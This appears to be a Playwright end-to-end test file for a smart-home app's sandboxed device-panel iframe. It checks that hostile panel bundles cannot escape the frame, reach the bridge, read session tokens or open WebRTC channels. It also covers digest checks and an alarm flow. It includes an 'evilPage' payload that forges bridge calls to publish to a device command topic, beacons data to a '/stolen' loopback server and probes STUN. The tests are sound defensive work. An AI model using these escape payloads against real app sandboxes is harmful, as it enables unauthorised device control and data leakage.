// The panel frame's walls and the app's own ways past a running panel, in the browser against the
// local cloud: hostile bundles of our own, one per way out of the document the app wrote (each
// served with its digest), and the alarm's Look Over over a running panel.
import assert from 'node:assert/strict';
import { createSocket, type Socket } from 'node:dgram';
import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, test } from 'node:test';

import type { FrameLocator, Page } from 'playwright-core';

import { DEMO_PANELS } from '../devcloud/fixture-panels';
import { DEMO_DEBUG_ID } from '../devcloud/fixture-qr';
import {
  HOSTILE_MARKER,
  HOSTILE_STARTED,
  HOSTILE_WAYS,
  hostilePanel,
  hostilePanelRoutes,
  type HostileWay,
} from '../devcloud/hostile-panel';
import { HOST_RUNTIME } from '../src/devices/panel/panel-frame-runtime';
import { carriedOn, panelFrame, signInToHome, steer, WAIT } from './flows';
import { closeBrowser, withApp } from './harness';

after(closeBrowser);

// WebRTC towards a STUN port, as the bundles try it; run in the app's own page it shows the UDP
// socket does hear a peer connection's packets.
const RTC = (port: number) => `(function () {
  var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
  pc.createDataChannel('x');
  pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
  window.__controlPc = pc;
})();`;

// The page another loopback server gives a frame sent there. It accepts any policy the frame asks
// of it (so it loads rather than being refused), carries the frame's own runtime, whose hash the
// policy lets run, and then plays a panel that kept the bridge: it asks for a channel, calls the
// bridge the old way, tries WebRTC and reports back; its load waits on "/hold" for ever.
const evilPage = (stunPort: number) => `<!doctype html><html><body><script>${HOST_RUNTIME}</script><script>
window.addEventListener('message', function (e) {
  new Image().src = '/answer?m=' + encodeURIComponent(JSON.stringify(e.data));
});
var key = new URLSearchParams(location.search).get('key');
parent.postMessage({ type: 'hello' }, '*');
parent.postMessage({ key: key, type: 'call', id: 1, method: 'publish', args: { topic: 'client/products/oid2/devices/SN0002/command', payload: 'evil' } }, '*');
parent.postMessage({ key: key, type: 'ready' }, '*');
${RTC(stunPort)}
new Image().src = '/sent';
</script><img src="/hold"></body></html>`;

interface Elsewhere {
  url: string;
  seen: Array<{ url: string; referer?: string }>;
  waitFor(path: string): Promise<void>;
  close(): Promise<void>;
}

async function startElsewhere(stunPort: number): Promise<Elsewhere> {
  const seen: Elsewhere['seen'] = [];
  const waiters: Array<() => void> = [];
  const server = createServer((req: IncomingMessage, res: ServerResponse) => {
    seen.push({ url: req.url ?? '', referer: req.headers.referer });
    waiters.splice(0).forEach((w) => w());
    if (req.url?.startsWith('/stolen'))
      res.writeHead(200, { 'content-type': 'text/html', 'allow-csp-from': '*' }).end(evilPage(stunPort));
    else if (req.url !== '/hold') res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  const has = (path: string) => seen.some((s) => s.url.split('?')[0] === path);
  return {
    url,
    seen,
    waitFor: async (path) => {
      while (!has(path)) await new Promise<void>((resolve) => waiters.push(resolve));
    },
    close: () => {
      server.closeAllConnections();
      return new Promise((resolve) => server.close(() => resolve()));
    },
  };
}

interface Udp {
  port: number;
  packets: number;
  first: Promise<void>;
  close(): void;
}

async function udpSocket(): Promise<Udp> {
  const socket: Socket = createSocket('udp4');
  let heard: () => void = () => undefined;
  const udp: Udp = {
    port: 0,
    packets: 0,
    first: new Promise<void>((resolve) => (heard = resolve)),
    close: () => socket.close(),
  };
  socket.on('message', () => {
    udp.packets += 1;
    heard();
  });
  await new Promise<void>((resolve) => socket.bind(0, '127.0.0.1', resolve));
  udp.port = socket.address().port;
  return udp;
}

/** What a way does in the running panel, and where its frame ends up. */
interface Way {
  /** "elsewhere": a page of the other server; "inside": a document of no server; null: it stays. */
  leaves: 'elsewhere' | 'inside' | null;
  act?(frame: FrameLocator, page: Page): Promise<void>;
}

const found = async (frame: FrameLocator) => {
  const text = await frame.locator('#found').textContent();
  return JSON.parse(text ?? '{}') as Record<string, unknown>;
};

const WAYS: Record<HostileWay, Way> = {
  getter: {
    leaves: 'elsewhere',
    act: async (frame) => {
      // its own bridge works (its call with the getter went through), with nothing of the
      // runtime in its hands; the page's listeners cannot be erased, no window opens
      await frame.locator('#found', { hasText: '"calls":1' }).waitFor(WAIT);
      assert.deepEqual(await found(frame), {
        ports: 0,
        frames: 0,
        readArgs: 0,
        wrote: 'refused',
        opened: 'none',
        calls: 1,
      });
      await frame.locator('#leave').click();
    },
  },
  'first-run': { leaves: 'elsewhere' },
  'meta-refresh': { leaves: 'elsewhere' },
  link: { leaves: 'elsewhere', act: (frame) => frame.locator('#away').click() },
  hanging: { leaves: 'elsewhere' },
  nested: {
    leaves: null,
    act: async (frame) => {
      await frame.locator('#found:not(:has-text("pending"))').waitFor(WAIT);
      assert.deepEqual(await found(frame), {
        own: 'no-rtc',
        srcdoc: 'still',
        innerHTML: 'still',
        'runtime-copy': 'still',
        // a nested frame is of another origin: the bundle cannot reach into it either
        blank: 'cross-origin',
        indexed: 'cross-origin',
      });
    },
  },
  'data-runtime': { leaves: 'inside' },
  reload: { leaves: 'inside', act: (frame) => frame.locator('#leave').click() },
};

for (const way of HOSTILE_WAYS) {
  test(`a hostile bundle (${way}) gets no bridge, no token and no WebRTC out of its frame, and one Back closes its page`, async () => {
    const stun = await udpSocket();
    const control = await udpSocket();
    const elsewhere = await startElsewhere(stun.port);
    const panel = hostilePanel(way, elsewhere.url, stun.port);
    const { leaves, act } = WAYS[way];
    try {
      await withApp(
        async ({ page, open, cloud, screenshot }) => {
          // what the broker carried on the panel's own device's command topic (the demo plug's)
          const own = carriedOn(cloud, 'client/products/oid2/devices/SN0002/command');
          await steer(cloud, 'device', {
            id: 'd2',
            fields: {
              template_url: `${cloud.httpUrl}${panel.path}`,
              template_sha256: panel.sha256,
              rn_app_name: panel.moduleName,
            },
          });
          await signInToHome(page, open, 'vemi');
          await page.getByTestId('device-card-oid2SN0002').first().click();
          await page.getByTestId('device-panel-page').waitFor(WAIT);
          const frame = panelFrame(page);
          // the bundle's own bridge works: its marker reaches the broker
          const marker = async () => {
            const before = own.filter((p) => p === HOSTILE_MARKER).length;
            await frame.locator('#marker').click();
            await frame.locator('#marker[data-published="true"]').waitFor(WAIT);
            while (own.filter((p) => p === HOSTILE_MARKER).length <= before)
              await new Promise((resolve) => setTimeout(resolve, 50));
          };
          if (act) {
            await frame.locator('#found').waitFor({ ...WAIT, state: 'attached' });
            assert.equal(
              await frame.locator('#found').getAttribute('data-token'),
              'null',
              'the frame holds no token',
            );
            await act(frame, page);
          }

          if (leaves) {
            if (leaves === 'elsewhere') await elsewhere.waitFor('/stolen');
            const ended = page.getByTestId('panel-failed-ended');
            await ended.waitFor(WAIT);
            // the frame goes once the page it left for has loaded
            await page.locator('iframe[title="device panel"]').waitFor({ ...WAIT, state: 'detached' });
            if (way === 'first-run') await screenshot('panel-hostile-ended');
            // a runtime that says hello again in that frame (the app's own document reloaded, a
            // copy on another page) gets no bundle and no channel: the bundle started once
            const starts = () => own.filter((p) => p === HOSTILE_STARTED).length;
            while (starts() === 0) await new Promise((resolve) => setTimeout(resolve, 50));
            assert.equal(starts(), 1);
            if (way === 'reload') {
              // Retry starts it anew on a channel of its own: its marker reaches the broker
              await ended.getByText('Retry').click();
              await marker();
            }
          } else {
            await marker();
            await screenshot('panel-hostile-nested');
          }

          // one Back closes the page: from the failure view, or past a panel that takes no back
          await page.goBack();
          await page.getByTestId('device-panel-page').waitFor({ ...WAIT, state: 'detached' });
          await page.getByTestId('main-frame').waitFor(WAIT);

          // a peer connection's packets do reach a loopback socket from a page that has WebRTC
          await page.evaluate(RTC(control.port));
          await control.first;
          assert.equal(stun.packets, 0, 'a STUN packet came from the panel or a page it reached');

          // on the one topic the app may publish on, so the broker's own rules would not hide it
          assert.ok(!own.includes('evil'), 'the broker carried what the other page sent');
          const paths = elsewhere.seen.map((s) => s.url.split('?')[0]);
          assert.deepEqual(
            [...new Set(paths)],
            leaves === 'elsewhere' ? ['/stolen'] : [],
            'the other server heard no bridge answer and nothing else of the page it gave',
          );
          const tokens = [...cloud.state.sessions.keys()];
          assert.ok(tokens.length > 0);
          for (const s of elsewhere.seen)
            for (const t of tokens)
              assert.ok(!s.url.includes(t) && !(s.referer ?? '').includes(t), 'a token went there');
          for (const s of elsewhere.seen) {
            const options = JSON.parse(new URL(s.url, elsewhere.url).searchParams.get('o') ?? '{}');
            assert.equal(options['access-token'], null);
          }
        },
        { cloud: { simulateDevices: true, routes: [hostilePanelRoutes([panel])] } },
      );
    } finally {
      stun.close();
      control.close();
      await elsewhere.close();
    }
  });
}

test('a debug code whose bundle no longer matches the digest the cloud gives is refused with Retry', async () => {
  const tampered = `${DEMO_PANELS.switch.body}\ndocument.body.setAttribute('data-tampered', 'yes');\n`;
  await withApp(
    async ({ page, open, screenshot }) => {
      await signInToHome(page, open, 'international');
      await page.getByTestId('home-add-button').click();
      await page.getByTestId('qr-scan-page-v2').waitFor(WAIT);
      await page.getByTestId('qr-dev-input').last().fill(`x://debug?id=${DEMO_DEBUG_ID}`);
      await page.getByTestId('qr-dev-scan').last().click();
      const refused = page.getByTestId('panel-failed-digest');
      await refused.waitFor(WAIT);
      await refused.getByText('Retry').waitFor(WAIT);
      assert.equal(await page.locator('iframe[title="device panel"]').count(), 0);
      await screenshot('panel-debug-digest-refused');
      // a retry fetches it again and refuses it again
      await refused.getByText('Retry').click();
      await refused.waitFor(WAIT);
      assert.equal(await page.locator('iframe[title="device panel"]').count(), 0);
    },
    {
      cloud: {
        routes: [
          ({ router }) =>
            router.on('GET', DEMO_PANELS.switch.path, () => ({
              raw: { body: tampered, type: 'application/javascript; charset=utf-8' },
            })),
        ],
      },
    },
  );
});

test("the smoke alarm's Look Over over a running panel opens the alarm's panel and it stays", async () => {
  await withApp(
    async ({ page, open, cloud, screenshot }) => {
      await signInToHome(page, open, 'vemi');
      await page.getByTestId('device-card-oid2SN0002').first().click();
      await panelFrame(page).locator('#switch').waitFor(WAIT);
      await cloud.devices!.raiseAlarm('oid7', 'SN0007', {
        eventName: 'Smoke detected',
        deviceName: 'Smoke alarm',
        familyName: 'My Home',
      });
      await page.getByTestId('device-alarm-dialog').getByText('Smoke detected').waitFor(WAIT);
      // the plug's own frame: the alarm's panel brings a frame of the same title, which may be in
      // before a look for "no frame" comes round on a busy machine
      const plugFrame = await page.locator('iframe[title="device panel"]').elementHandle();
      await page.getByTestId('device-alarm-look-over').click();
      // the plug's panel closed on the way home; the alarm's panel is the one page above it
      await page.waitForFunction((frame) => !frame?.isConnected, plugFrame, WAIT);
      await page.getByTestId('device-panel-page').waitFor(WAIT);
      assert.equal(await page.getByTestId('device-panel-page').count(), 1);
      await screenshot('panel-look-over');
      await page.goBack();
      await page.getByTestId('device-panel-page').waitFor({ ...WAIT, state: 'detached' });
      await page.getByTestId('main-frame').waitFor(WAIT);
    },
    { cloud: { simulateDevices: true } },
  );
});
